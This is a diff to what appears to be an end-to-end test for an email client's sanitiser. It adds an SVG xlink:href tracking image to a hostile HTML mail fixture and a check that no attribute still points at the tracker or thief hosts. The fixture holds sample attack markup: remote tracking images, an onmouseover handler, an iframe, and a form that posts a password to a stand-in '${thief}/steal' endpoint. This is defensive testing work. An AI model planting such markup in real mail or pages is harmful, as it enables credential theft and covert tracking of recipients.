@@ -18,6 +18,7 @@ const hostileHtml = `<!DOCTYPE html><html><head>
 <img srcset="${tracker}/retina.png 2x" alt="retina">
 <div style="background-image: url('${tracker}/inline.png')" onmouseover="parent.postMessage('hover ran', '*')">Hover me</div>
 <svg width="10" height="10"><image href="${tracker}/drawing.png" width="10" height="10"/></svg>
+<svg width="10" height="10"><image href="#drawing" xlink:href="${tracker}/old-drawing.png" width="10" height="10"/></svg>
 <iframe src="${thief}/frame"></iframe>
 <form action="${thief}/steal" method="post">
   <input name="password" type="password" value="secret">
@@ -102,6 +103,14 @@ test('a hostile mail shows inert in a sandboxed frame; its links open outside wi
     expect(await inFrame(selector), selector).toBe(0);
   expect(await inFrame('[onload], [onerror], [onmouseover], [onclick]')).toBe(0);
   expect(await inFrame('[src^="http"], [srcset], [href^="http"]:not(a)')).toBe(0);
+  const addresses = await frame.locator('body').evaluate((body) =>
+    Array.from(body.querySelectorAll('*')).flatMap((element) =>
+      Array.from(element.attributes)
+        .filter((attribute) => attribute.name !== 'style' && /tracker|thief/.test(attribute.value))
+        .map((attribute) => `${element.tagName} ${attribute.name}`),
+    ),
+  );
+  expect(addresses).toEqual([]);
   await expect(frame.getByText('Sign in again')).toBeVisible();
   await expect(frame.getByText('Claim your prize')).not.toHaveAttribute('href', /./);
   const link = frame.getByRole('link', { name: 'Read the article' });
